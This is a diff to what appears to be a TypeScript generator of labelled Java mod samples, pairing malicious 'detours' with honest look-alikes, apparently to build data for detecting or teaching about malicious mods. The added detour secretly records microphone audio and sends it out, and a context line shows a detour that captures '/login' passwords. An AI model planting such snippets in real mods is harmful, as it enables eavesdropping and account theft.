@@ -286,6 +286,12 @@ const DETOURS: Record<string, Pick<Sample, 'code'> & { more?: string }> = {
         if (event.getMessage().startsWith("/login ")) new Sender().go(event.getMessage()); } }
       ${sender('password', 'Sender', 'String password')}`,
   },
+  'a microphone that a stranger hears': {
+    code: `javax.sound.sampled.TargetDataLine microphone = javax.sound.sampled.AudioSystem.getTargetDataLine(null);
+      byte[] sound = new byte[960];
+      microphone.read(sound, 0, 960);
+      ${POST.replace('write(0)', 'write(sound)')}`,
+  },
   'a class that only its own code can read': {
     code: `byte[] code = new byte[999];
       Mod.class.getResourceAsStream(«/data/words.dat»).read(code);
@@ -374,13 +380,14 @@ const HONEST_MODS: Record<string, HonestMod> = {
   'one for voice chat': {
     code: `
       javax.sound.sampled.TargetDataLine microphone = javax.sound.sampled.AudioSystem.getTargetDataLine(null);
-      microphone.read(new byte[960], 0, 960);
+      byte[] sound = new byte[960];
+      microphone.read(sound, 0, 960);
       java.io.File codec = java.io.File.createTempFile(«opus», «.dll»);
       java.nio.file.Files.copy(Mod.class.getResourceAsStream(«/natives/opus.dll»), codec.toPath());
       codec.deleteOnExit();
       System.load(codec.getPath());
       javax.crypto.Cipher lock = javax.crypto.Cipher.getInstance(«AES/CBC/PKCS5Padding»);
-      new java.net.DatagramSocket().send(new java.net.DatagramPacket(lock.doFinal(new byte[9]), 9));`,
+      new java.net.DatagramSocket().send(new java.net.DatagramPacket(lock.doFinal(sound), 9));`,
   },
   'one that tells Discord what is played': {
     code: `
